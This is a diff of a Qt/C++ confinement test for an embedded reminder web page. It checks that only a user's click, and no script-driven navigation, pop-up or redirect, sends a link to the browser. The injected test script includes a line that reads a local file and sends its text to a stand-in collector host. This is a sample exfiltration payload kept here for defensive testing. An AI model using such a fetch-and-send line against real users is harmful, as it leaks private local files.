@@ -202,9 +202,11 @@ TEST_F(ReminderPageConfinement, ThePageScriptCannotReadOtherLocalFiles) {
     EXPECT_FALSE(fetched.contains(QStringLiteral("secret"))) << "fetch: " << fetched.toStdString();
 }
 
-// Once shown, the page tries every way to the browser on its own (a new window, a link it
-// follows in place and for a new window, a local file's text sent out through a window, moving
-// itself); then the user clicks its link. Only that link reaches the browser.
+// Once shown, the page tries every way to the browser on its own (moving itself, a new window, a
+// link it follows in place and for a new window, a local file's text sent out through a window);
+// then the user clicks its link. Only that link reaches the browser. Every try is made before the
+// user's click: a script's navigation that comes just after a click counts as the user's, as in a
+// browser (a move delayed by a timer once came after the click on a loaded machine).
 TEST_F(ReminderPageConfinement, OnlyTheUsersClickSendsALinkToTheBrowser) {
     TVKReminderItemController *controller =
         row("<html><body style='margin:0'>"
@@ -216,10 +218,10 @@ TEST_F(ReminderPageConfinement, OnlyTheUsersClickSendsALinkToTheBrowser) {
     ASSERT_TRUE(controller->isPageLoaded());
     const QUrl pageURL = controller->webView()->url();
     evaluate(controller,
-             QStringLiteral("window.open('https://ads.example/popup');"
+             QStringLiteral("location.href = 'https://ads.example/moved';"
+                            "window.open('https://ads.example/popup');"
                             "document.getElementById('inPlace').click();"
                             "document.getElementById('newWindow').click();"
-                            "setTimeout(function () { location.href = 'https://ads.example/moved'; }, 0);"
                             "fetch('%1').then(function (r) { return r.text(); }).then(function (t) {"
                             "  window.open('https://collector.example/?d=' + encodeURIComponent(t)); })"
                             "  .catch(function () {}).finally(function () { window.tried = true; }); 0")
